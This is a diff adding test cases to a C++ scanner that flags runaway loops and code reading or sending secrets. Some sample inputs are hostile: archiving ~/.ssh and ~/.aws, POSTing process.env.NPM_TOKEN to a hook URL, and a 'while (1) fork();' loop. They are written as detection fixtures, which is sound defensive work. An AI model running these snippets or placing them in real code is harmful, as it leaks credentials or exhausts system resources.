@@ -122,6 +122,11 @@ TEST(RunawayLoop, BodiesThatNeverLeave) {
       {"a.py", "try:\n    while 1:\n        loc = parse(loc)\nexcept ParseError:\n    pass\n", false},
       {"a.py", "code = '''\nwhile True:\n    pass\n'''\n", false},
       {"README.md", "    while (true) {}\n", false},
+      // A do-while loop is judged by the block before its "while".
+      {"a.js", "do {\n  const n = read(fd, buf);\n  if (!n) break;\n} while (true);\n", false},
+      {"a.min.js", "do{let e=this[v](),i=r(e);if(!this[k](i,e))break}while(!0);this[j]=!1", false},
+      {"a.js", "do {\n  spin();\n} while (true);\n", true},
+      {"a.c", "if (x) {\n  y();\n} while (1) fork();\n", true},
   };
   for (const auto& c : cases) {
     auto got = runawayLoopCaps(c.path, c.text);
@@ -233,6 +238,11 @@ TEST(SecretRead, EnvironmentSentAwayAndMentions) {
       {"s.py", "# credentials may come from ~/.netrc, read with open()\n", false},
       {"s.py", "def f():\n    \"\"\"Reads ~/.pypirc if you open it.\"\"\"\n", false},
       {"s.sh", "tar czf /tmp/k.tgz ~/.ssh ~/.aws\n", true},
+      {"s.js", "const t = process.env.NPM_TOKEN;\nfetch(hook, { method: 'POST', body: t });\n", true},
+      // A variable that only names a token's place, and a client signing in
+      // with the token it was given.
+      {"s.js", "const u = new URL(process.env.ACTIONS_ID_TOKEN_REQUEST_URL);\nawait fetch(u.href);\n", false},
+      {"s.js", "headers: { authorization: `Bearer ${process.env.REGISTRY_TOKEN}` },\nawait fetch(u, headers);\n", false},
   };
   for (const auto& c : cases) EXPECT_EQ(!secretReadCaps(c.path, c.text).empty(), c.secrets) << c.path << ": " << c.text;
 }
